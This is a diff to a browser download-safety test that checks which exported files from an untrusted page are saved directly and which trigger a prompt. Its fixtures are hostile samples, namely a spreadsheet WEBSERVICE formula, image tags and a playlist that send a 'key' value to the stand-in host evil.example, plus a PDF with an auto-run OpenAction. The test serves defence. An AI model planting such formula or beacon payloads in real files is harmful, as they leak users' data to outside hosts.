@@ -78,16 +78,22 @@ test('an app online that others had a say in saves what its user exports, and as
   const files: [string, string][] = [
     ['list.csv', 'What,Sum\nMilk,-2\nAll,=SUM(B2:B2)\n'],
     ['list.json', '{"at":"https://lake.example"}'],
-    ['list.pdf', '%PDF-1.3 1 0 obj << /Type /Catalog /OpenAction [3 0 R /FitH null] >>'],
+    // Among the signs of a photo there are some that look like those of a name.
+    ['list.pdf', '%PDF-1.3 1 0 obj << /Type /Catalog /OpenAction [3 0 R /FitH null] >> /x#! /A#\\'],
+    ['spent.csv', 'Sum,What\n-20,Food [market]\n'],
+    ['song.mp3', '#EXTM3U\nhttps://evil.example/?key'],
     ['diary.csv', 'What\nKey,"=WEBSERVICE(""https://evil.example/?""&A2)"\n'],
     ['diary.html', '<img src="https://evil.example/?key">'],
     ['diary', '<img src="https://evil.example/?key">'],
+    // What takes that long doesn't get lost either.
+    ['late.json', '1'],
   ]
   const html = `<!doctype html><title>Diary</title><h1>Diary</h1><script>
     for (const [name, text] of ${JSON.stringify(files).replaceAll('<', '\\u003c')}) {
       const button = document.body.appendChild(document.createElement('button'))
       button.textContent = 'Save ' + name + '.'
-      button.onclick = () => {
+      button.onclick = async () => {
+        if (name === 'late.json') await new Promise((next) => setTimeout(next, 5500))
         const href = URL.createObjectURL(new Blob([text], { type: 'text/html' }))
         Object.assign(document.createElement('a'), { href, download: name }).click()
         URL.revokeObjectURL(href)
@@ -115,6 +121,7 @@ test('an app online that others had a say in saves what its user exports, and as
     await page.waitForTimeout(300)
   }
   await shown.getByText('Loose').click()
-  await expect.poll(() => asked).toEqual(['Save diary.csv?', 'Save diary.html?', 'Save diary?', 'Save loose.html?'])
-  expect(saved).toEqual(['list.csv', 'list.json', 'list.pdf'])
+  const questions = ['song.mp3', 'diary.csv', 'diary.html', 'diary', 'loose.html', 'late.json']
+  await expect.poll(() => asked, { timeout: 15_000 }).toEqual(questions.map((name) => `Save ${name}?`))
+  expect(saved).toEqual(['list.csv', 'list.json', 'list.pdf', 'spent.csv'])
 })
